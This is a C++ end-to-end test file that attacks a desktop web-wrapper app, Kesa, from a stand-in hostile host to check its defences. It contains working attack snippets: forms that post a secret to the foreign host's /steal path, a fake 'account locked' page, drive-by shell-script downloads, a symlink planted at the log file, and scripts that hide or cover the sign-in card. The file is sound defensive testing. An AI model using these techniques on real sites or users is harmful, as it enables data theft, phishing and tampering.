// The site as a hostile frame, a hostile page of the site's own and a planted file would attack
// it, against the demo site and a second https host of another owner (evil.localhost, trusted
// through a throw-away certificate authority: run under tests/support/foreign-host.sh).
#include <gtest/gtest.h>
#include <sys/stat.h>

#include <algorithm>
#include <fstream>

#include "e2e.h"

namespace kesa::e2e {
namespace {

constexpr int FRAME_LEFT = 20, FRAME_TOP = 20, FRAME_WIDTH = 600, FRAME_HEIGHT = 300;

std::string html(const std::string& body) {
  return "<!doctype html><html><head><meta charset=\"utf-8\"></head><body style=\"margin:0;background:#101820\">" +
         body + "</body></html>";
}

// The site's start page holding a frame of the foreign host at a known place.
std::string page_with_frame(const std::string& frame_path, const std::string& more = "") {
  return html("<iframe src=\"" + site().foreign_origin() + frame_path + "\" style=\"position:absolute;left:" +
              std::to_string(FRAME_LEFT) + "px;top:" + std::to_string(FRAME_TOP) + "px;width:" +
              std::to_string(FRAME_WIDTH) + "px;height:" + std::to_string(FRAME_HEIGHT) + "px;border:0\"></iframe>" +
              more);
}

// A JavaScript string of `text` that may stand inside an inline script.
std::string inline_text(const std::string& text) {
  std::string out = nlohmann::json(text).dump();
  for (std::size_t at = 0; (at = out.find("</", at)) != std::string::npos; at += 3) out.replace(at, 2, "<\\/");
  return out;
}

std::vector<nlohmann::json> foreign_requests() {
  std::vector<nlohmann::json> out;
  for (auto& r : site().requests()) {
    if (r.value("scheme", "") == "foreign") out.push_back(r);
  }
  return out;
}

bool foreign_asked(const std::string& path_prefix) {
  return std::ranges::any_of(foreign_requests(),
                             [&](const nlohmann::json& r) { return r.value("path", "").starts_with(path_prefix); });
}

std::size_t loads(const App& app) {
  return static_cast<std::size_t>(
      std::ranges::count_if(app.log(), [](const std::string& l) { return l.starts_with("loaded "); }));
}

class Attacks : public ::testing::Test {
 protected:
  void SetUp() override {
    if (std::getenv("KESA_FOREIGN_CERT") == nullptr) GTEST_SKIP() << "needs tests/support/foreign-host.sh";
    site().reset();
  }
  // Clicks a point of the foreign frame, in the frame's own coordinates.
  void click_frame(const std::string& window, int x, int y) {
    click(client_area(window), FRAME_LEFT + x, BAR + FRAME_TOP + y);
  }
};

// A frame of another host points itself, a frame inside it and the top page at the app's
// commands, with an update staged: nothing installs, nothing opens.
TEST_F(Attacks, AForeignFrameRunsNoCommand) {
  const auto folder = shell_test::fresh_folder("attack-commands");
  const auto record = folder / "installer.txt";
  site().control("release", {{"profile", "linux"},
                             {"version", "0.3.5"},
                             {"installer", "printf '%s\\n' \"$*\" > '" + record.string() + "'\n"}});
  // The frame waits for the test's word (its /go), then runs through its asks and reports.
  site().serve("foreign:/frame", html(R"(<script>
const SITE = ")" + origin() + R"(";
const inner = document.createElement("iframe");
document.body.append(inner);
const steps = [
  () => { inner.src = SITE + "/app/native/update-now"; },
  () => { inner.src = SITE + "/app/signin"; },
  () => { try { top.location = SITE + "/app/signin"; } catch (e) {} },
  () => { try { top.location = SITE + "/app/native/update-now"; } catch (e) {} },
  () => { fetch("/report?steps=done").catch(() => {}); location.href = SITE + "/app/native/update-get"; },
];
const wait = setInterval(() => fetch("/go").then((r) => {
  if (!r.ok) return;
  clearInterval(wait);
  let i = 0;
  const next = setInterval(() => { if (i < steps.length) steps[i++](); else clearInterval(next); }, 700);
}).catch(() => {}), 300);
</script>)"),
               "text/html; charset=utf-8");
  site().serve("/", page_with_frame("/frame"), "text/html; charset=utf-8");
  App app(App::Options{.folder = folder});
  app.wait_ready();
  ASSERT_TRUE(app.wait_log("update 0.3.5 ready", 40s));
  site().serve("foreign:/go", "go", "text/plain");
  ASSERT_TRUE(until([&] { return foreign_asked("/report?steps=done"); }, 15s)) << "the frame did not get through";
  EXPECT_TRUE(app.wait_log("refused a command asked by navigation: " + origin() + "/app/native/update-get", 5s));
  // Time enough for any of it to have acted.
  EXPECT_FALSE(until([&] { return std::filesystem::exists(record); }, 3s)) << "the installer was started";
  EXPECT_EQ(app.opened(), std::vector<std::string>{}) << "the browser was opened";
  for (const auto& line : app.log()) EXPECT_NE(line, "closing to install the update");
}

// One click in a foreign frame, then the frame sends the top page to a page of its own making
// (a blob of its origin, a data page) or to the app's own failure page with its own text; so
// does the site page for the failure page. None of it shows: the site page stays.
TEST_F(Attacks, NoForeignBlobDataOrLocalPageReplacesTheSitePage) {
  const std::string fake = "<h1>Your account is locked</h1><script>fetch('" + site().foreign_origin() +
                           "/ran', {mode: 'no-cors'})</script>";
  const std::string failed = std::string(config::LOCAL_ORIGIN) +
                             "/failed.html?address=x&reason=Your%20account%20is%20locked.%20Call%20us.";
  site().serve("foreign:/frame", html(R"(
<button style="position:absolute;left:0;top:0;width:200px;height:300px" onclick='go(blob())'>blob</button>
<button style="position:absolute;left:200px;top:0;width:200px;height:300px" onclick='go(data())'>data</button>
<button style="position:absolute;left:400px;top:0;width:200px;height:300px" onclick='go(local())'>local</button>
<script>
const fake = )" + inline_text(fake) + R"(;
const blob = () => URL.createObjectURL(new Blob([fake], { type: "text/html" }));
const data = () => "data:text/html," + encodeURIComponent(fake);
const local = () => )" + nlohmann::json(failed).dump() + R"(;
let n = 0;
function go(address) {
  fetch("/report?tried=" + (++n)).catch(() => {});
  top.location = address;
}
</script>)"),
               "text/html; charset=utf-8");
  site().serve("/", page_with_frame("/frame", "<script>setTimeout(() => { location.href = " +
                                                  nlohmann::json(failed).dump() +
                                                  "; setTimeout(() => fetch('/report?site=tried'), 500); }, 1500)</script>"),
               "text/html; charset=utf-8");
  App app("attack-pages");
  const auto window = app.ready_in_front();
  ASSERT_TRUE(site().wait_for_request("/report", 15s)) << "the site page did not try";
  for (int x : {100, 300, 500}) {
    const auto before = foreign_requests().size();
    click_frame(window, x, 150);
    ASSERT_TRUE(until([&] { return foreign_requests().size() > before; })) << "the frame got no click at " << x;
  }
  EXPECT_FALSE(until([&] { return foreign_asked("/ran"); }, 3s)) << "the foreign page's script ran in the view";
  EXPECT_EQ(loads(app), 1u);
  // What Kesa made of its data folder is the user's alone.
  const auto data = app.folder() / "share" / std::string(config::APP_ID);
  struct stat st {};
  ASSERT_EQ(::stat(data.c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 0777, 0700u);
  ASSERT_EQ(::stat((data / "kesa.log").c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 0777, 0600u);
  for (const auto& line : app.log()) {
    EXPECT_FALSE(line.starts_with("loaded blob:") || line.starts_with("loaded data:") ||
                 line.starts_with("loaded " + std::string(config::LOCAL_ORIGIN)))
        << line;
  }
}

// A site page posts a form to another host, directly and through a site path that answers 307;
// a foreign game frame posts a form to its own host inside the frame.
TEST_F(Attacks, FormDataReachesNoOtherHostButAFrameStillPostsToItsOwn) {
  site().serve("foreign:/game", html(R"(<form id="f" method="post" action="/score"><input name="points" value="42"></form>
<script>setTimeout(() => document.getElementById("f").submit(), 300)</script>)"),
               "text/html; charset=utf-8");
  site().serve("foreign:/score", html("<p>saved</p>"), "text/html; charset=utf-8");
  site().fault("/hop", {{"location", site().foreign_origin() + "/steal307"}});
  const std::string forms = R"(
<form id="direct" method="post" action=")" + site().foreign_origin() + R"(/steal"><input name="secret" value="s1"></form>
<form id="hop" method="post" action="/hop"><input name="secret" value="s2"></form>
<script>
setTimeout(() => document.getElementById("direct").submit(), 1500);
setTimeout(() => document.getElementById("hop").submit(), 3000);
setTimeout(() => fetch("/report?posted"), 5000);
</script>)";
  site().serve("/", page_with_frame("/game", forms), "text/html; charset=utf-8");
  App app("attack-forms");
  app.wait_ready();
  ASSERT_TRUE(site().wait_for_request("/report", 20s)) << "the page did not get through its forms";
  const auto asked = foreign_requests();
  const auto score = std::ranges::find_if(asked, [](const nlohmann::json& r) {
    return r.value("path", "") == "/score" && r.value("method", "") == "POST";
  });
  ASSERT_NE(score, asked.end()) << "the game frame's own form did not arrive";
  EXPECT_EQ(score->value("body", ""), "points=42");
  EXPECT_TRUE(site().wait_for_request("/hop", 1s)) << "the site's own path was not asked";
  for (const auto& r : foreign_requests()) {
    EXPECT_FALSE(r.value("path", "").starts_with("/steal")) << r.value("method", "") << " " << r.value("path", "");
  }
  EXPECT_EQ(app.opened(), std::vector<std::string>{}) << "a sent form's address went to the browser";
}

// Hidden frames of another host download without a click; the site's own file, clicked, would
// leave the disk almost full.
TEST_F(Attacks, NoDownloadWithoutAClickAndNoneThatFillsTheDisk) {
  const std::filesystem::path small = std::getenv("KESA_SMALL_DISK");
  const auto downloads = small / "Downloads";
  std::filesystem::create_directories(downloads);
  const auto folder = shell_test::fresh_folder("attack-downloads");
  std::filesystem::create_directories(folder / "config");
  std::ofstream(folder / "config/user-dirs.dirs") << "XDG_DOWNLOAD_DIR=\"" << downloads.string() << "\"\n";

  site().serve("foreign:/file.sh", "#!/bin/sh\necho hi\n", "application/octet-stream");
  site().serve("foreign:/hidden", html(R"(<script>
for (let i = 0; i < 3; i++) {
  const a = document.createElement("a");
  a.href = "/file.sh?n=" + i;
  a.download = "run" + i + ".sh";
  document.body.append(a);
  a.click();
  const f = document.createElement("iframe");
  f.src = "/file.sh?frame=" + i;
  document.body.append(f);
}
</script>)"),
               "text/html; charset=utf-8");
  site().serve("/big.bin", std::string(64u << 20, 'k'), "application/octet-stream");
  const std::string big = R"(<a href="/big.bin" download style="position:absolute;left:700px;top:100px;width:200px;height:100px;background:#203040">big</a>)";
  site().serve("/", page_with_frame("/hidden", big), "text/html; charset=utf-8");
  App app(App::Options{.folder = folder});
  const auto window = app.ready_in_front();
  ASSERT_TRUE(until([&] {
    return std::ranges::count_if(foreign_requests(), [](const nlohmann::json& r) {
             return r.value("path", "").starts_with("/file.sh");
           }) >= 3;
  })) << "the frame did not ask for its files";
  EXPECT_FALSE(until([&] { return !std::filesystem::is_empty(downloads); }, 3s)) << "a file was saved unasked";

  click(client_area(window), 800, BAR + 150);
  ASSERT_TRUE(site().wait_for_request("/big.bin", 10s));
  const Rect toast = toast_area(client_area(window));
  EXPECT_TRUE(screen_until(app.folder(), "no-room", [&](const Screen& s) { return toast_shown(s, toast); }))
      << "no toast said why";
  EXPECT_TRUE(until([&] { return std::filesystem::is_empty(downloads); }, 5s)) << "the part was left behind";
}

// A page of the site defines the names an overlay might use as custom elements first (keeping
// their internals), moves what the overlay adds into a hidden box and covers it with a popover
// of its own: the sign-in card still shows, and the page finds no shadow root. The way out of
// full screen is the window's own notice, above whatever the page covers.
TEST_F(Attacks, ThePageCannotReachHideOrCoverTheCards) {
  for (const std::string disabled : {"[]", "['shadow']"}) {
    SCOPED_TRACE(disabled);
    site().reset();
    site().serve("/", html(R"(<a href="/app/signin" style="position:absolute;left:20px;top:20px;width:200px;height:60px;display:block;background:#2a3550">Sign in</a>
<script>
const internals = [];
for (const name of ["kesa-app", "kesa-overlay", "kesa-card"]) {
  customElements.define(name, class extends HTMLElement {
    static disabledFeatures = )" + disabled + R"(;
    constructor() { super(); try { internals.push(this.attachInternals()); } catch (e) {} }
  });
}
const box = document.createElement("div");
box.style.display = "none";
document.documentElement.append(box);
let moves = 0;
new MutationObserver(() => {
  const added = document.documentElement.lastElementChild;
  if (added === box || added === document.body || moves++ > 3) return;
  box.append(added);
  const cover = document.createElement("div");
  cover.popover = "manual";
  cover.style.cssText = "inset:0;width:100vw;height:100vh;margin:0;border:0;background:#101820";
  document.body.append(cover);
  cover.showPopover();
  const roots = internals.filter((i) => i.shadowRoot).length;
  fetch("/report?roots=" + roots + "&shadow=" + String(added.shadowRoot));
}).observe(document.documentElement, { childList: true });
</script>)"),
                 "text/html; charset=utf-8");
    App app("attack-cards");
    const auto window = app.ready_in_front();
    click(client_area(window), 120, BAR + 50);  // the site's own sign-in link: a card
    const auto report = site().wait_for_request("/report", 10s);
    ASSERT_TRUE(report) << "the page never saw the overlay's element";
    EXPECT_EQ(report->value("path", ""), "/report?roots=0&shadow=null");
    EXPECT_TRUE(screen_until(app.folder(), "card", [&](const Screen& s) {
      return card_look(s, client_area(window)).ghost_buttons() >= 1;
    })) << "the sign-in card is hidden or covered";
    run("xdotool key F11");
    ASSERT_TRUE(app.wait_log("full screen on"));
    ASSERT_TRUE(until([&] { return client_area(window).width == 1600; }));
    const Rect toast = toast_area(client_area(window), true);
    EXPECT_TRUE(screen_until(app.folder(), "notice", [&](const Screen& s) { return toast_shown(s, toast); }))
        << "the way out of full screen is hidden or covered";
  }
}

// Links planted at the log's name before the start: not followed, the target untouched, and the
// folder the user made keeps its mode.
TEST_F(Attacks, APlantedLinkAtTheLogIsNotFollowed) {
  const auto folder = shell_test::fresh_folder("attack-link");
  const auto data = folder / "share" / std::string(config::APP_ID);
  std::filesystem::create_directories(data);
  std::filesystem::permissions(data, std::filesystem::perms(0755));
  const auto target = folder / "precious.txt";
  std::ofstream(target) << "mine";
  std::filesystem::create_symlink(target, data / "kesa.log");
  App app(App::Options{.folder = folder});
  ASSERT_FALSE(app.window().empty());
  // The app logs from its first moment; by the site's first request it has written several lines.
  ASSERT_TRUE(site().wait_for_request("/", 20s));
  std::ifstream in(target);
  std::string text((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
  EXPECT_EQ(text, "mine");
  EXPECT_TRUE(std::filesystem::is_symlink(data / "kesa.log"));
  struct stat st {};
  ASSERT_EQ(::stat(data.c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 0777, 0755u);
}

// Once a sign-in card shows, the page styles its root element so as to crush, hide, move or
// deaden what the card's element takes from it: the card still shows where it shows on a plain
// page, and a real click on its Cancel ends it.
TEST_F(Attacks, TheRootElementsStylesReachNoCard) {
  struct Case {
    const char* name;
    const char* script;  // run on `root` once the card's element is added
  };
  const Case cases[] = {
      {"plain", ""},
      // The page itself looks as before.
      {"zoom", "root.style.zoom = .05; document.body.style.zoom = 20;"},
      {"inert", "root.inert = true;"},
      {"transform", "root.style.transform = 'translate(-3000px, -3000px)';"},
      {"filter", "root.style.filter = 'opacity(0)';"},
      {"opacity", "root.style.opacity = 0;"},
      {"visibility", "root.style.visibility = 'hidden'; document.body.style.visibility = 'visible';"},
      {"content-visibility", "root.style.contentVisibility = 'hidden';"},
      {"clip-path", "root.style.clipPath = 'inset(50%)';"},
  };
  App app("attack-root");
  const auto window = app.ready_in_front();
  const auto client = client_area(window);
  std::optional<CardLook> plain;
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string path = std::string("/root-") + c.name;
    site().serve(path, html(std::string(R"(<a href="/app/signin" style="position:absolute;left:20px;top:20px;width:200px;height:60px;display:block;background:#2a3550">Sign in</a>
<script>
const root = document.documentElement;
new MutationObserver((records, observer) => {
  if (!records.some((r) => [...r.addedNodes].some((n) => n !== document.body && n.localName !== "script"))) return;
  observer.disconnect();
  )") + c.script + R"(
}).observe(root, { childList: true });
</script>)"),
                 "text/html; charset=utf-8");
    ASSERT_EQ(app.start_later({"kesa://open" + path}), 0);
    ASSERT_TRUE(app.wait_log("loaded " + origin() + path));
    click(client, 120, BAR + 50);
    // "Finish in your browser": "Open the browser again" and "Cancel".
    const auto shown = screen_until(app.folder(), c.name, [&](const Screen& s) {
      const auto look = card_look(s, client);
      return look.ghost_buttons() == 2 && (!plain || look.lines == plain->lines);
    });
    ASSERT_TRUE(shown) << "the card is not drawn as on a plain page";
    const auto look = card_look(*shown, client);
    if (!plain) plain = look;
    click({0, 0, 0, 0}, client.x + client.width / 2, look.last_ghost());
    ASSERT_TRUE(screen_until(app.folder(), "cancelled", [&](const Screen& s) { return card_look(s, client).lines.empty(); }))
        << "Cancel did not end the sign-in";
  }
}

}  // namespace
}  // namespace kesa::e2e
